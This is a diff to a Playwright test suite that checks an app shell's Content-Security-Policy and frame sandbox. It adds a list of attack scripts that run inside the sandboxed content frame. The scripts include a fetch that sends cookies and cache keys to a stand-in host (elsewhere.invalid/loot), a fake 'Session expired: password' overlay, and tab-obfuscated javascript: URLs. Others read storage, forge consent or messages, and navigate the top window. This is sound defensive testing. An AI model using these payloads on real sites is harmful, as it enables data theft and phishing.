@@ -59,6 +59,7 @@ test.describe('Content-Security-Policy of the app shell', () => {
       'font-src': ["'self'", 'data:'],
       'object-src': ["'none'"],
       'base-uri': ["'self'"],
+      'form-action': ["'self'"],
     });
     // The tag comes before anything it governs.
     const first = await page.evaluate(
@@ -82,7 +83,9 @@ test.describe('Content-Security-Policy of the app shell', () => {
     await expect(topWebView(page).content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
     await topWebView(page).content.locator('#script-nav').click();
     await expect(topWebView(page).content.getByRole('heading', { name: 'Trails' })).toBeVisible();
-    await page.goBack();
+    // The script's navigation is the frame's own history entry: back moves only the frame.
+    await page.evaluate(() => history.back());
+    await expect(topWebView(page).content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
     await topWebView(page).content.locator('#link-river').click();
     await expect(topWebView(page).content.getByRole('heading', { name: 'River walk' })).toBeVisible();
     await page.goBack();
@@ -155,42 +158,243 @@ test.describe('Content-Security-Policy of the app shell', () => {
   });
 });
 
+/**
+ * Attacks a content page's own script can try on the app. Each runs inside the
+ * page and answers what it got; "refused" means the browser threw or answered
+ * nothing. Between them they try the shell's document, window, history,
+ * storage, caches and file system, and sending what they find elsewhere.
+ */
+const ATTACKS: [string, () => Promise<unknown>][] = [
+  ['read the shell document', async () => (window.parent as Window).document.title],
+  [
+    'put a full-screen overlay into the shell',
+    async () => {
+      const d = (window.parent as Window).document;
+      const box = d.createElement('div');
+      box.id = 'overlay-attack';
+      box.textContent = 'Session expired: password';
+      d.body.append(box);
+      return 'placed';
+    },
+  ],
+  [
+    'listen to the taps on the shell',
+    async () => {
+      (window.parent as Window).addEventListener('click', () => {});
+      return 'listening';
+    },
+  ],
+  [
+    'click an anchor made in the shell document',
+    async () => {
+      const a = (window.parent as Window).document.createElement('a');
+      a.href = 'https://elsewhere.invalid/anchor';
+      a.click();
+      return 'clicked';
+    },
+  ],
+  [
+    'navigate the shell with its Navigation API',
+    async () => {
+      (window.parent as Window & { navigation: { navigate(u: string): unknown } }).navigation.navigate(
+        'https://elsewhere.invalid/navigate',
+      );
+      return 'navigated';
+    },
+  ],
+  [
+    'lift the frame sandbox',
+    async () => {
+      if (!window.frameElement) return 'refused';
+      window.frameElement.removeAttribute('sandbox');
+      return 'lifted';
+    },
+  ],
+  ['walk the shell history', async () => (window.parent as Window).history.go(-2)],
+  [
+    'move the top window',
+    async () => {
+      (window.top as Window).location.href = 'https://elsewhere.invalid/top';
+      return 'moved';
+    },
+  ],
+  ['open a pop-up', async () => (window.open('https://elsewhere.invalid/popup') === null ? 'refused' : 'opened')],
+  ['read the consent string', async () => localStorage.getItem('consent.string')],
+  [
+    'forge the consent choice',
+    async () => {
+      localStorage.setItem('consent.choice', 'consented');
+      return 'forged';
+    },
+  ],
+  ['read the cookies', async () => document.cookie],
+  ['list the service worker caches', async () => caches.keys()],
+  ['open the private file system', async () => (await navigator.storage.getDirectory()).name],
+  [
+    'open the database',
+    async () =>
+      new Promise((ok, fail) => {
+        const r = indexedDB.open('attack');
+        r.onsuccess = () => ok('opened');
+        r.onerror = () => fail(r.error);
+      }),
+  ],
+  [
+    'post a form built in the shell document',
+    async () => {
+      const f = (window.parent as Window).document.createElement('form');
+      f.action = 'https://elsewhere.invalid/form';
+      f.method = 'post';
+      (window.parent as Window).document.body.append(f);
+      f.submit();
+      return 'posted';
+    },
+  ],
+  [
+    'send what the app keeps elsewhere',
+    async () => {
+      const loot = [localStorage.length, document.cookie, await caches.keys()].join();
+      await fetch(`https://elsewhere.invalid/loot?${encodeURIComponent(loot)}`, { mode: 'no-cors' });
+      return 'sent';
+    },
+  ],
+  [
+    'run javascript: links, in any case and tab-obfuscated',
+    async () => {
+      for (const href of [
+        'javascript:parent.document.title="owned"',
+        'JavaScript:parent.document.title="owned"',
+        'java\tscript:parent.document.title="owned"',
+      ]) {
+        const a = document.createElement('a');
+        a.href = href;
+        document.body.append(a);
+        a.click();
+        a.remove();
+      }
+      return 'clicked';
+    },
+  ],
+  [
+    'run a javascript: URL by script',
+    async () => {
+      location.href = 'javascript:parent.document.title="owned"';
+      return 'set';
+    },
+  ],
+  [
+    'post a forged link message from a frame of its own',
+    async () => {
+      const inner = document.createElement('iframe');
+      inner.srcdoc = `<script>parent.parent.postMessage({channel:'web-view',kind:'link',href:'zorbelv3://pdfreader_1700000001_aaaaaaaaaa',url:'x'},'*')</script>`;
+      document.body.append(inner);
+      await new Promise((r) => setTimeout(r, 200));
+      inner.remove();
+      return 'posted';
+    },
+  ],
+  [
+    'post malformed messages',
+    async () => {
+      for (const m of [null, 'x', { channel: 'web-view' }, { channel: 'web-view', kind: 'touch', phase: 'start' }]) {
+        parent.postMessage(m, '*');
+      }
+      return 'posted';
+    },
+  ],
+];
+
 test.describe('the web view', () => {
-  test('content pages keep their own policy; the frame opens no pop-up and cannot navigate the app', async ({
+  test("a content page's script reaches nothing of the app: every attack is refused or sees nothing", async ({
+    page,
+  }) => {
+    let popups = 0;
+    page.context().on('page', () => popups++);
+    const away: string[] = [];
+    await page.context().route(/elsewhere\.invalid/, (r) => {
+      away.push(r.request().url());
+      return r.fulfill({ status: 204 });
+    });
+    await openApp(page, 'fixture', { 'ads.interstitial': 'fail', consent: 'required' });
+    await page
+      .getByRole('dialog', { name: 'Your privacy choices' })
+      .getByRole('button', { name: 'Consent', exact: true })
+      .click();
+    await openFromDrawer(page, 'Field guide');
+    const view = topWebView(page);
+    await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
+    const sandbox = ((await view.frame.getAttribute('sandbox')) ?? '').split(/\s+/).sort();
+    expect(sandbox).toEqual(['allow-forms', 'allow-scripts']);
+
+    const appUrl = page.url();
+    const before = await page.evaluate(() => ({
+      title: document.title,
+      history: history.length,
+      storage: JSON.stringify({ ...localStorage }),
+    }));
+    expect(before.storage).toContain('consent.choice');
+    const frame = await (await view.frame.elementHandle())?.contentFrame();
+    if (!frame) throw new Error('no frame');
+    const outcomes: Record<string, unknown> = {};
+    for (const [name, attack] of ATTACKS) {
+      outcomes[name] = await frame.evaluate(attack).then(
+        (v) => v,
+        () => 'refused',
+      );
+    }
+    const refused = (names: string[]) => Object.fromEntries(names.map((n) => [n, 'refused']));
+    // The page's own script and links still run in the page: those rows ran, to no effect on the app.
+    const ranInThePage = [
+      'run javascript: links, in any case and tab-obfuscated',
+      'run a javascript: URL by script',
+      'post a forged link message from a frame of its own',
+      'post malformed messages',
+    ];
+    expect(outcomes).toEqual({
+      ...refused(ATTACKS.map(([n]) => n).filter((n) => !ranInThePage.includes(n))),
+      'run javascript: links, in any case and tab-obfuscated': 'clicked',
+      'run a javascript: URL by script': 'set',
+      'post a forged link message from a frame of its own': 'posted',
+      'post malformed messages': 'posted',
+    });
+
+    await page.waitForTimeout(500);
+    expect(page.url()).toBe(appUrl);
+    expect(
+      await page.evaluate(() => ({
+        title: document.title,
+        history: history.length,
+        storage: JSON.stringify({ ...localStorage }),
+      })),
+    ).toEqual(before);
+    await expect(page.locator('#overlay-attack')).toHaveCount(0);
+    expect(away).toEqual([]);
+    expect(popups).toBe(0);
+    // The forged message from another frame opened nothing.
+    await expect(page.locator('.route-page')).toHaveCount(2);
+    await expect(topPage(page).getByRole('region', { name: 'Web view page' })).toBeVisible();
+    await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
+  });
+
+  test('content pages keep their own policy and run their own code; the shell policy is not in them', async ({
     page,
   }) => {
     await openApp(page, 'fixture', { 'ads.interstitial': 'fail' });
     await openFromDrawer(page, 'Field guide');
     const view = topWebView(page);
     await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
-    const sandbox = ((await view.frame.getAttribute('sandbox')) ?? '').split(/\s+/).sort();
-    expect(sandbox).toEqual(['allow-forms', 'allow-same-origin', 'allow-scripts']);
-
-    const appUrl = page.url();
-    const away: string[] = [];
-    page.on('request', (r) => {
-      if (r.url().includes('elsewhere.invalid')) away.push(r.url());
-    });
-    // Run inside the frame, as the page's own script would.
     const frame = await (await view.frame.elementHandle())?.contentFrame();
-    if (!frame) throw new Error('no frame');
-    const inside = await frame.evaluate(() => {
-      try {
-        (window.top as Window).location.href = 'https://elsewhere.invalid/';
-      } catch {
-        // Refused outright; otherwise the browser drops the navigation.
-      }
+    const inside = await frame?.evaluate(() => {
+      const s = document.createElement('script');
+      s.textContent = 'window.inlineRan = true';
+      document.head.append(s);
       return {
         ownPolicy: document.querySelector('meta[http-equiv="Content-Security-Policy"]') !== null,
-        popup: window.open('trails.html') === null ? 'refused' : 'opened',
+        inlineRan: (window as unknown as { inlineRan?: boolean }).inlineRan === true,
+        origin: origin,
       };
     });
-    // Its inline handlers run (the whole-app test above taps one); the shell's policy is not in it.
-    expect(inside).toEqual({ ownPolicy: false, popup: 'refused' });
-    await page.waitForTimeout(300);
-    expect(page.url()).toBe(appUrl);
-    expect(away).toEqual([]);
-    await expect(topPage(page).getByRole('region', { name: 'Web view page' })).toBeVisible();
+    expect(inside).toEqual({ ownPolicy: false, inlineRan: true, origin: 'null' });
   });
 });
 
